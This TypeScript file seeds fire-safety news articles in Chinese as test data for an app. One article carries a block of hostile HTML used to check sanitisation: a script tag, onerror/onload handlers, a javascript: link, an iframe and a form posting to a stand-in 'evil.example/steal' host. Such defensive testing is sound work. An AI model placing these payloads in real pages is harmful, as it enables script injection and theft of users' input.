// Fire-safety news articles with pictures and HTML bodies.
import { minutesAgo, stamp } from './clock.ts';

/**
 * The three optional fields are the ones seedArticles strips from single rows, so code that reads
 * an article has to cope without them; id, title and info are always set.
 */
export interface Article {
  id: number;
  img?: string;
  title: string;
  describe?: string;
  add_time?: string;
  /** The article as HTML. */
  info: string;
}

const TOPICS: [string, string][] = [
  ['冬季用火用电安全提示', '天气转冷，取暖设备使用增多，请注意用火用电安全。'],
  ['电动自行车充电安全须知', '严禁在楼道、安全出口等处停放电动自行车或为其充电。'],
  ['高层建筑火灾逃生指南', '发生火灾时切勿乘坐电梯，应沿疏散楼梯向下撤离。'],
  ['消防宣传月活动圆满结束', '本次宣传月共开展消防演练四十余场，覆盖居民两万余人。'],
  ['家庭灭火器的选购与使用', '家庭宜配备干粉灭火器，并定期检查压力表指针位置。'],
  ['厨房油锅起火怎么办', '油锅起火切勿用水浇，应立即关火并盖上锅盖。'],
  ['人员密集场所消防检查要点', '重点检查疏散通道、安全出口和应急照明是否完好。'],
  ['新版消防设施维护保养规程解读', '规程对维保周期、记录和人员资质提出了新的要求。'],
  ['春节期间烟花爆竹燃放安全', '请在指定区域燃放烟花爆竹，远离易燃物和建筑物。'],
  ['物业消防安全管理责任清单', '物业服务企业应当对管理区域内的共用消防设施进行维护管理。'],
  ['消防控制室值班要求', '消防控制室应实行每日二十四小时专人值班制度。'],
  ['仓库防火的十条措施', '仓库内不得使用明火，电气线路应穿管保护。'],
  ['学校消防安全教育进课堂', '消防员走进校园，为师生讲解火场逃生知识。'],
  ['老旧小区消防设施改造完成', '改造后小区新增室外消火栓十二个，更换灭火器三百余具。'],
];

/**
 * The cells stand in the order of the table head that body writes: facility, check interval,
 * requirement.
 */
const FIRE_TIPS = [
  ['干粉灭火器', '每月检查一次压力', '五年后首次维修'],
  ['室内消火栓', '每季度检查一次', '水带、水枪齐全'],
  ['应急照明灯', '每月试验一次', '持续时间不少于30分钟'],
];

/**
 * Both texts go into the markup as they are, and the title also into a double-quoted alt
 * attribute, so they must hold no quotes or tags. The picture path with "-1" is one that
 * seedPicture draws with its own label.
 */
function body(id: number, title: string, describe: string): string {
  const rows = FIRE_TIPS.map(([a, b, c]) => `<tr><td>${a}</td><td>${b}</td><td>${c}</td></tr>`).join('');
  return [
    `<h3>${title}</h3>`,
    `<p>${describe}</p>`,
    `<p><img src="/uploads/news/${id}-1.svg" alt="${title}"></p>`,
    '<p>日常检查中应重点关注以下消防设施：</p>',
    `<table><thead><tr><th>设施</th><th>检查周期</th><th>要求</th></tr></thead><tbody>${rows}</tbody></table>`,
    '<ul><li>保持疏散通道畅通</li><li>不私拉乱接电线</li><li>发现火情立即拨打<strong>119</strong></li></ul>',
    '<p>灭火器压力表的读数记为<var>P</var>，指针应在绿区。</p>',
    '<p>更多内容请见<a href="https://www.example.org/fire-safety">消防安全知识专栏</a>。</p>',
    '<p><applogo horizontal></applogo></p>',
  ].join('');
}

/** Markup that must never run or navigate anything in the app. */
const HOSTILE = [
  '<h3>关于规范消防通道管理的通知</h3>',
  '<p>请各单位自查消防通道占用情况。</p>',
  '<script>window.__hostile = "script";alert("script")</script>',
  '<img src="/uploads/news/1-1.svg" onerror="window.__hostile=\'onerror\'" onload="window.__hostile=\'onload\'">',
  '<img src="x-missing.svg" onerror="window.__hostile=\'onerror\'">',
  '<p><a href="javascript:window.__hostile=\'link\'">查看附件</a></p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>',
  '<p style="position:fixed;inset:0">整改期限为十五日。</p>',
].join('');

/** About two and a half pages of articles, newest first once sorted; a few lack a field. */
export function seedArticles(now: Date): Article[] {
  const count = 46;
  const articles: Article[] = Array.from({ length: count }, (_, i) => {
    // Ids fall as the index rises, while add_time goes back a day per step, so the highest id is
    // the newest: index 0 is id 46, 90 minutes old, and index 45 is id 1.
    const id = count - i;
    const [title, describe] = TOPICS[i % TOPICS.length];
    // The 14 topics repeat, and the round keeps their titles apart: index 14 gives round 1 and one
    // 续, index 42 gives round 3 and three.
    const round = Math.floor(i / TOPICS.length);
    const fullTitle = round === 0 ? title : `${title}（${'续'.repeat(round)}）`;
    return {
      id,
      img: `/uploads/news/${id}.svg`,
      title: fullTitle,
      describe,
      add_time: stamp(minutesAgo(now, 90 + i * 1440)),
      info: body(id, fullTitle, describe),
    };
  });
  // Rows the list must show without the missing field.
  delete articles[3].img;
  // The body was built before this, so info still shows the description that the list row lacks.
  delete articles[4].describe;
  articles[5].describe = `${articles[5].describe ?? ''}${'检查时应逐层逐区记录存在的问题，并在整改后复查确认。'.repeat(3)}`;
  delete articles[6].add_time;
  articles[2].title = '关于规范消防通道管理的通知';
  // Each handler in this markup writes its own word to window.__hostile, so that global tells
  // which one ran.
  articles[2].info = HOSTILE;
  return articles;
}
